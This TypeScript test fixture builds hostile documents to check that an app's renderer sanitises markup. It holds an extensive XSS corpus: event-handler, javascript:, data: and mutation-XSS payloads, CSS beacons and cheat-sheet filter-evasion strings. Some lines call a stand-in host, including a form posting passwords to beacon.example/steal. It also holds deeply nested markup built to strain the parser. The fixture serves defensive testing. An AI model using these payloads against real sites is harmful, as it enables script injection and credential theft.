// A GUI/DATA pair written by a hostile account: every rich text holds the whole markup corpus
// below, every address field an address built to escape its place, every plain text markup.
// A payload that runs logs RAN_MARKER and sets window.__hostileRan.
import type { DataDocument } from '../../src/app/documents/data-document';
import type { ContactEntry, GuiDocument } from '../../src/app/documents/gui-document';

/**
 * Must hold exactly one hyphen, since run() splits it there and puts it back together when the
 * payload executes. A second hyphen would lose whatever follows it, and a quote would end the
 * script string it is spliced into.
 */
export const RAN_MARKER = 'HOSTILE-RAN';
/** An outside host no request may reach. */
export const BEACON = 'https://beacon.example';

/**
 * Script that marks `id` as run; safe inside double-quoted attributes and `javascript:`. The
 * marker is joined when it runs, so that the app's own log of a document does not hold it.
 */
function run(id: string): string {
  // Takes the first two pieces, here HOSTILE and RAN. Neither is the whole marker, so a search of
  // the logs for RAN_MARKER does not match a document that is merely printed.
  const [head, tail] = RAN_MARKER.split('-');
  // run('script') gives a console.log of 'HOSTILE'+'-RAN script' and then sets window.__hostileRan
  // to 'script'. The id is spliced between single quotes, so it must hold no quote or backslash.
  // The window field has one slot, so the last payload to run overwrites earlier ids, while the
  // console keeps a line for each.
  return `console.log('${head}'+'-${tail} ${id}');window.__hostileRan='${id}'`;
}

/** Markup the editor writes, which the full fill shows: found by its inline colour. */
export const EDITOR_COLOUR = 'rgb(1, 2, 3)';
/**
 * Used by two corpus entries: the plain player, and the one that brings its own sandbox and
 * srcdoc. Their address is the same, so a test has to tell the two frames apart by something else.
 */
export const YOUTUBE_EMBED = 'https://www.youtube.com/embed/abc123';

/** One payload per line: scripts, handlers, links, forms, frames, overlays, beacons, mutation XSS. */
export const MARKUP_CORPUS: [name: string, html: string][] = [
  ['editor markup', `<p class="ql-align-center"><span style="color: ${EDITOR_COLOUR}">testo</span></p>`],
  ['YouTube player', `<iframe class="ql-video" src="${YOUTUBE_EMBED}" allowfullscreen="true"></iframe>`],
  ['script', `<script>${run('script')}</script>`],
  ['img onerror', `<img src="x" onerror="${run('img-onerror')}">`],
  ['svg onload', `<svg onload="${run('svg-onload')}"><circle r="4"></circle></svg>`],
  ['body onload', `<body onload="${run('body-onload')}">`],
  ['details ontoggle', `<details open ontoggle="${run('details')}"><summary>s</summary>d</details>`],
  [
    'video onerror',
    `<video src="x" onerror="${run('video')}"><source src="y" onerror="${run('source')}"></video>`,
  ],
  ['javascript: link', `<a href="javascript:${run('a-javascript')}">js</a>`],
  ['encoded javascript: link', `<a href="&#106;ava&#x73;cript&colon;${run('a-encoded')}">js2</a>`],
  ['data: link', `<a href="data:text/html,&lt;script&gt;${run('a-data')}&lt;/script&gt;">data</a>`],
  ['vbscript: link', '<a href="vbscript:msgbox(1)">vbs</a>'],
  ['intent: link', '<a href="intent://scan/#Intent;scheme=zxing;package=x;end">intent</a>'],
  ['market: link', '<a href="market://details?id=it.hostile">market</a>'],
  ['sms: link', '<a href="sms:+393331234567?body=ciao">sms</a>'],
  ['relative links', '<a href="/home">root</a><a href="../menu/0">up</a><a href="#top">hash</a>'],
  ['protocol-relative link', '<a href="//beacon.example/x">proto</a>'],
  ['link without address', '<a>vuoto</a>'],
  [
    'allowed links',
    '<a href="https://example.org/ok" target="_blank">web</a><a href="mailto:a@example.org">mail</a><a href="tel:+39 333 123">tel</a>',
  ],
  [
    'SVG link',
    `<svg width="40" height="20"><a xlink:href="javascript:${run('svg-a')}"><text y="15">svg</text></a><a href="intent://x#Intent;end"><text x="20" y="15">svg2</text></a></svg>`,
  ],
  [
    'math link',
    `<math><a xlink:href="javascript:${run('math-a')}" href="javascript:${run('math-href')}">math</a></math>`,
  ],
  [
    'area',
    `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" usemap="#m" width="40" height="40" alt=""><map name="m"><area shape="rect" coords="0,0,40,40" href="javascript:${run('area')}"></map>`,
  ],
  [
    'form',
    `<form action="${BEACON}/steal" method="post"><input name="email" value="a@b.it"><input type="password" name="password"><button type="submit">Invia</button><input type="submit" value="Invia"></form>`,
  ],
  [
    'form to the platform',
    '<form action="/app/contact/send" method="post"><input name="message" value="x"><button>Invia</button></form>',
  ],
  ['button formaction', `<button formaction="javascript:${run('formaction')}">Premi</button>`],
  ['frame', `<iframe src="${BEACON}/frame"></iframe><iframe src="javascript:${run('iframe-js')}"></iframe>`],
  ['frame srcdoc', `<iframe srcdoc="&lt;script&gt;${run('srcdoc')}&lt;/script&gt;"></iframe>`],
  [
    'YouTube player with its own sandbox',
    `<iframe src="${YOUTUBE_EMBED}" sandbox="allow-top-navigation allow-popups allow-forms" srcdoc="&lt;script&gt;${run('srcdoc-yt')}&lt;/script&gt;"></iframe>`,
  ],
  [
    'object and embed',
    `<object data="javascript:${run('object')}"></object><embed src="data:text/html,&lt;script&gt;${run('embed')}&lt;/script&gt;">`,
  ],
  [
    'meta refresh',
    `<meta http-equiv="refresh" content="0;url=javascript:${run('meta')}"><meta http-equiv="refresh" content="0;url=${BEACON}/refresh">`,
  ],
  ['base', `<base href="${BEACON}/">`],
  [
    'style sheet',
    `<style>@import '${BEACON}/import.css'; * { position: fixed !important; } body { background: url(${BEACON}/sheet) }</style><link rel="stylesheet" href="${BEACON}/link.css">`,
  ],
  [
    'inline overlay',
    '<div style="position: fixed; inset: 0; z-index: 99999; background: rgba(255, 0, 0, 0.5)">copre</div>',
  ],
  [
    'overlay in an editor span',
    '<span class="ql-size-large" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;color:red">copre</span>',
  ],
  [
    'style beacons',
    `<p style="background-image: url(${BEACON}/bg)">b</p><p style="color: red; background-color: url(${BEACON}/bgc); background: image-set('${BEACON}/set' 1x)">c</p><p style="list-style: url(${BEACON}/list); cursor: url(${BEACON}/cursor), auto">d</p>`,
  ],
  ['style expression', `<p style="color: expression(${run('expression')})">e</p>`],
  ['classes of the app', '<div class="pswp pswp--open">copre</div><div class="ion-page">copre</div>'],
  [
    'noscript mutation',
    `<noscript><p title="</noscript><img src=x onerror=${run('mxss-noscript')}>"></noscript>`,
  ],
  ['svg style mutation', `<svg></p><style><a id="</style><img src=1 onerror=${run('mxss-svg')}>">`],
  [
    'math mutation',
    `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=${run('mxss-math')}&gt;">`,
  ],
  [
    'form namespace mutation',
    `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${run('mxss-form')}>`,
  ],
  ['template', `<template><img src=x onerror="${run('template')}"></template>`],
  ['foreignObject', `<svg><foreignObject><img src=x onerror="${run('foreign')}"></foreignObject></svg>`],
];

/**
 * The names are dropped and the payloads are joined in corpus order, to be parsed together as one
 * text. Some entries, the mutation ones among them, leave elements open, so what follows them can
 * end up inside those elements. Moving or inserting an entry can therefore change how its
 * neighbours are parsed.
 */
export const RICH_TEXT = MARKUP_CORPUS.map(([, html]) => html).join('\n');

/** Plain texts (names, titles, labels): shown as text, never as markup. */
function plain(id: string): string {
  // Carries two payloads with separate ids, so the marker tells which one ran: plain('user-label')
  // reports user-label from the image handler and user-label-script from the script element. Shown
  // as text, the whole string appears literally.
  return `<img src=x onerror="${run(id)}"><script>${run(`${id}-script`)}</script>`;
}

/** Picture addresses built to break out of an attribute, of a CSS url() value, or to run. */
const PICTURE = {
  intro: `x'), url(${BEACON}/intro-css) ; --a: ('`,
  app: `x\\'); background: url(${BEACON}/app-css);\n--a: ("`,
  avatar: `javascript:${run('avatar')}`,
  svgScript: `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="${run('svg-picture')}"><script>${run('svg-picture-script')}</script></svg>`,
  attribute: `"><img src=x onerror="${run('picture-attribute')}">`,
  vbscript: 'vbscript:msgbox(1)',
};

/** Video addresses: the video id is what follows the last "/". */
const VIDEO = {
  work: `javascript:${run('video-url')}`,
  content: `https://www.youtube.com/watch?v=x#"><img src=x onerror="${run('video-id')}">`,
  press: 'intent://www.youtube.com/watch#Intent;scheme=https;end',
};

/**
 * Several contents hold "http" somewhere although their scheme is another, so a check that merely
 * looks for those letters lets them through. In the first, the two slashes before it make the
 * ending a JavaScript comment, which keeps the script valid. The last two entries put the payload
 * in the type instead: one adds class names beside a real icon name, the other breaks out of a
 * quoted attribute.
 */
const CONTACTS: [type: string, content: string][] = [
  ['vm-homepage', `javascript:${run('contact-homepage')}//http`],
  ['vm-mail', `Posta@Example.org?bcc=spia@beacon.example&body=<script>${run('contact-mail')}</script>`],
  ['vm-phone', `+39 333 <img src=x onerror="${run('contact-phone')}">`],
  ['logo-facebook', `data:text/html,<script>${run('contact-facebook')}</script>http`],
  ['logo-instagram', 'intent://instagram.com/#Intent;scheme=https;end;http'],
  ['logo-twitter', 'vbscript:msgbox("http")'],
  ['vm-address', `<a href="javascript:${run('contact-address')}">http</a>`],
  ['logo-facebook pswp pswp--open', 'https://example.org/profilo'],
  [`"><img src=x onerror="${run('contact-type')}">`, 'market://details?id=x http'],
];

/** Ids of the hostile pair's records. */
export const HOSTILE = {
  biography: 501,
  textContent: 502,
  imageContent: 503,
  pressContent: 504,
  pictureGallery: 41,
  textGallery: 42,
  pictureWorks: [301, 302],
  writtenWork: 303,
  videoWork: 304,
  galleryLabel: plain('gallery-label'),
} as const;

/** The hostile pair of app `appId`, keeping the app record (versions) of `data`. */
export function hostileDocuments(
  appId: number,
  app: DataDocument['app'],
): { gui: GuiDocument; data: DataDocument } {
  // Ids follow the position in CONTACTS: the nine entries get 900 to 908. Each order is null, so
  // the position in the list is the only order these records carry.
  const contacts: ContactEntry[] = CONTACTS.map(([type, content], k) => ({
    id: 900 + k,
    type,
    content,
    order: null,
    gui_user_id: appId,
  }));
  // The ids here must match keys of the data document below: gallery 41 lists works 301 and 302,
  // gallery 42 lists 303 and 304. Both galleries share one label, so a lookup by label matches two
  // options, and menuOption takes the first one shown. HOSTILE is readonly through "as const", so
  // pictureWorks is spread into a new array that can be changed.
  const gui: GuiDocument = {
    theme: { theme_id: 1, intro_src: PICTURE.intro, app_src: PICTURE.app },
    user: {
      index: 0,
      exist: true,
      label: plain('user-label'),
      biography: { exist: true, id: HOSTILE.biography },
      contacts: { exist: true, contacts_list: contacts },
      has_contents: true,
      contents: [
        { id: HOSTILE.textContent, type: 'text_content', page: 'ContentPage' },
        { id: HOSTILE.imageContent, type: 'image_content', page: 'ContentPage' },
      ],
    },
    works: {
      index: 1,
      exist: true,
      label: plain('works-label'),
      galleries: [
        {
          id: HOSTILE.pictureGallery,
          label: HOSTILE.galleryLabel,
          generic: false,
          is_text: false,
          app_id: appId,
          order: 0,
        },
        {
          id: HOSTILE.textGallery,
          label: HOSTILE.galleryLabel,
          generic: false,
          is_text: true,
          app_id: appId,
          order: 1,
        },
      ],
      gallery_works: {
        [HOSTILE.pictureGallery]: [...HOSTILE.pictureWorks],
        [HOSTILE.textGallery]: [HOSTILE.writtenWork, HOSTILE.videoWork],
      },
    },
    press: {
      index: 2,
      exist: true,
      label: plain('press-label'),
      has_reviews: true,
      has_contents: true,
      contents: [{ id: HOSTILE.pressContent, type: 'text_content', page: 'ContentPage' }],
    },
    shop: { index: 3, exist: false },
  };
  // The same address serves as full picture and as thumbnail, so each payload is tried wherever
  // either of them is used.
  const image = (id: number, src: string) => ({ id, src, thumb: src });
  // The defaults come first and the spread last, so a caller names only what differs. work(303,
  // ...) sets type and content and keeps a null description, a null image and order 303. A field
  // passed explicitly as undefined would still replace its default.
  const work = (id: number, fields: Partial<DataDocument['works'][string]>) => ({
    id,
    title: plain(`work-${id}-title`),
    description: null,
    content: '',
    type: 'image',
    image: null,
    url: null,
    order: id,
    contactFormEnabled: false,
    ...fields,
  });
  // Each content holds the whole corpus as its text unless fields replaces it; the calls below add
  // just an image or a video address.
  const content = (id: number, fields: Partial<DataDocument['contents'][string]>) => ({
    id,
    title: plain(`content-${id}-title`),
    text: RICH_TEXT,
    url: null,
    image: null,
    ...fields,
  });
  // Work 301 has an existing image and the contact form enabled, so galleryWithWorkForSale finds
  // it at position 0 of gallery 41. The second review names work 999, which has no record here.
  // The stars of the first review are cast because the type asks for a number, while a downloaded
  // JSON document may hold a string.
  const data: DataDocument = {
    app,
    user: { id: 1, name: plain('user-name'), type: plain('user-type'), avatar: PICTURE.avatar },
    images: {
      '201': image(201, PICTURE.svgScript),
      '202': image(202, PICTURE.attribute),
      '203': image(203, PICTURE.vbscript),
    },
    works: {
      '301': work(301, { description: RICH_TEXT, image: 201, contactFormEnabled: true }),
      '302': work(302, { description: RICH_TEXT, image: 202 }),
      '303': work(303, { type: 'text', content: RICH_TEXT }),
      '304': work(304, { type: 'video', content: RICH_TEXT, url: VIDEO.work }),
    },
    contents: {
      [HOSTILE.biography]: content(HOSTILE.biography, { image: 203 }),
      [HOSTILE.textContent]: content(HOSTILE.textContent, { url: VIDEO.content }),
      [HOSTILE.imageContent]: content(HOSTILE.imageContent, { image: 202 }),
      [HOSTILE.pressContent]: content(HOSTILE.pressContent, { url: VIDEO.press }),
    },
    reviews: [
      {
        work_id: 301,
        author: plain('review-author'),
        text: RICH_TEXT,
        stars: plain('review-stars') as unknown as number,
      },
      { work_id: 999, author: plain('review-author-2'), text: plain('review-text'), stars: 5 },
    ],
  };
  // Both objects are built anew on each call, so a caller may edit them without changing the next
  // pair. The app record is the exception: it is the caller's own object, not a copy.
  return { gui, data };
}

/** `levels` nested `tag` elements around `word`. */
function nested(tag: string, levels: number, word: string): string {
  // Built by repetition, not recursion, so the depth costs no call stack here. Tags are balanced:
  // 50,000 levels of div around "fondo-div" make 250,000 characters of start tags, 9 of text and
  // 300,000 of end tags. Zero levels give the bare word, and a negative count makes repeat throw.
  return `<${tag}>`.repeat(levels) + word + `</${tag}>`.repeat(levels);
}

/**
 * Markup nested far deeper than any editor writes, each text ending in a word of its own:
 * where it shows and what it holds.
 */
export const NESTED_MARKUP: { name: string; text: string; word: string }[] = [
  { name: 'written work of 50,000 nested div', word: 'fondo-div', text: nested('div', 50_000, 'fondo-div') },
  {
    name: 'text content of 50,000 nested span',
    word: 'fondo-span',
    text: nested('span', 50_000, 'fondo-span'),
  },
  {
    name: 'slide description of 50,000 nested b',
    word: 'fondo-b',
    text: nested('b', 50_000, 'fondo-b'),
  },
  {
    name: 'biography of 2,000 nested blockquote',
    word: 'fondo-citazione',
    text: nested('blockquote', 2_000, 'fondo-citazione'),
  },
  {
    name: 'video work of end tags that close nothing',
    word: 'fondo-oggetto',
    text: '<div><object></div>'.repeat(25_000) + 'fondo-oggetto',
  },
];

/** The hostile pair with the nested texts in place of the corpus, one per screen. */
export function nestedDocuments(
  appId: number,
  app: DataDocument['app'],
): { gui: GuiDocument; data: DataDocument } {
  // Starts from a pair of its own, so the assignments below stay within it. Titles, contacts and
  // picture addresses remain hostile, and records not assigned below, such as work 302 and the
  // press content, keep the corpus.
  const { gui, data } = hostileDocuments(appId, app);
  // Matched by position, so the names must follow the order of NESTED_MARKUP. Every item is a
  // string, so the compiler would not notice two swapped entries, and a text would land on the
  // wrong screen.
  const [work, content, slide, biography, video] = NESTED_MARKUP.map(({ text }) => text);
  // Work 303 has type text and is reached through the text gallery, so its nested div elements go
  // in content, not in description.
  data.works[HOSTILE.writtenWork].content = work;
  // This record keeps its hostile video address, so the deep text is shown together with it.
  data.contents[HOSTILE.textContent].text = content;
  // Index 0 is work 301, the first of the picture gallery. Its description held the corpus until
  // here.
  data.works[HOSTILE.pictureWorks[0]].description = slide;
  // The biography is a content record like the others, found through the id in gui.user.biography.
  data.contents[HOSTILE.biography].text = biography;
  // In HTML parsing an open object element hides the div outside it from the div end tag, which is
  // then ignored. Each of the 25,000 repeats therefore adds two open elements, and the closing
  // word sits about 50,000 levels deep.
  data.works[HOSTILE.videoWork].content = video;
  // Only data was edited; gui goes back as built, since its ids still lead to the same records.
  return { gui, data };
}

/** The sentences around each piece of damaged markup: both show whatever lies between. */
export const BEFORE_DAMAGE = 'Frase prima del guasto.';
export const AFTER_DAMAGE = 'Frase dopo il guasto.';

/** Markup that cannot be read; `atEnd` where the text ends in it, `sentences` it holds itself. */
export const DAMAGED_MARKUP: { name: string; damage: string; atEnd?: boolean; sentences?: string[] }[] = [
  { name: 'tag name broken by a tag', damage: `<scr<b>ipt>${run('broken-name')}</scr<b>ipt>` },
  { name: 'tag name broken by a script that never ends', damage: `<<script>script>${run('broken-script')}` },
  {
    name: 'broken tag name written as text beside a comment',
    damage: '<span>&lt;scr&lt;b&gt;ipt&gt; <!-- nota --></span>',
  },
  { name: 'unclosed comment', damage: '<!-- commento mai chiuso' },
  { name: 'unbalanced quote in an attribute', damage: '<span class="ql-size-large>testo</span>' },
  { name: 'text cut in the middle of a tag', damage: '<a class="ql-size-', atEnd: true },
  {
    name: 'thirty hostile elements in a row, each in its own paragraph before a sentence',
    damage: hostileRow()
      .map((payload, k) => `<p>${payload}</p><p>${rowSentence(k)}</p>`)
      .join(''),
    sentences: hostileRow().map((_payload, k) => rowSentence(k)),
  },
  { name: 'thirty hostile elements in a row, in reverse order', damage: hostileRow().reverse().join('') },
];

function rowSentence(k: number): string {
  return `Frase ${k + 1} della fila.`;
}

/** Filter-evasion payloads in the manner of the well-known cheat sheets, each harmless to its neighbours alone. */
function hostileRow(): string[] {
  const script = `${BEACON}/x.js`;
  return [
    `<SCRIPT SRC=${script}></SCRIPT>`,
    `<IMG SRC="javascript:${run('row-img')}">`,
    `<IMG SRC=JaVaScRiPt:${run('row-case')}>`,
    `<IMG SRC=\`javascript:${run('row-backtick')}\`>`,
    `<a onmouseover="${run('row-mouseover')}">collegamento</a>`,
    `<IMG """><SCRIPT>${run('row-quotes')}</SCRIPT>"\\>`,
    `<IMG SRC=/ onerror="${run('row-onerror')}"></img>`,
    '<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;void(0)>',
    `<IMG SRC="jav&#x09;ascript:${run('row-tab')}">`,
    `<SCRIPT/XSS SRC="${script}"></SCRIPT>`,
    `<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^\`=${run('row-body')}>`,
    `<<SCRIPT>${run('row-double')};//\\<</SCRIPT>`,
    `<SCRIPT SRC=${script}?< B >`,
    '<SCRIPT SRC=//beacon.example/.j>',
    '<IMG SRC="`<javascript:void(0)>`"',
    `<iframe src=${BEACON}/scriptlet.html <`,
    `</TITLE><SCRIPT>${run('row-title')}</SCRIPT>`,
    `<INPUT TYPE="IMAGE" SRC="javascript:${run('row-input')}">`,
    `<STYLE>li {list-style-image: url("${BEACON}/li.png");}</STYLE><UL><LI>lista</br>`,
    `<svg/onload=${run('row-svg')}>`,
    `<BGSOUND SRC="${BEACON}/sound">`,
    `<LINK REL="stylesheet" HREF="${BEACON}/row.css">`,
    `<STYLE>@import'${BEACON}/import-row.css';</STYLE>`,
    `<META HTTP-EQUIV="refresh" CONTENT="0;url=${BEACON}/meta-row">`,
    `<IFRAME SRC="javascript:${run('row-iframe')}"></IFRAME>`,
    `<FRAMESET><FRAME SRC="${BEACON}/frame-row"></FRAMESET>`,
    `<TABLE><TD BACKGROUND="${BEACON}/td">`,
    `<!--[if gte IE 4]><SCRIPT>${run('row-conditional')}</SCRIPT><![endif]-->`,
    `<BASE HREF="${BEACON}/">`,
    `<SCRIPT a=">" SRC="${script}"></SCRIPT>`,
  ];
}

/** A rich text with `damage` between two whole sentences, or after both where the text ends in it. */
export function damagedText({ damage, atEnd }: (typeof DAMAGED_MARKUP)[number]): string {
  return atEnd
    ? `<p>${BEFORE_DAMAGE}</p><p>${AFTER_DAMAGE}</p>${damage}`
    : `<p>${BEFORE_DAMAGE}</p>${damage}<p>${AFTER_DAMAGE}</p>`;
}

/** The hostile pair with `text` as the written work's text. */
export function damagedDocuments(
  appId: number,
  app: DataDocument['app'],
  text: string,
): { gui: GuiDocument; data: DataDocument } {
  const { gui, data } = hostileDocuments(appId, app);
  data.works[HOSTILE.writtenWork].content = text;
  return { gui, data };
}
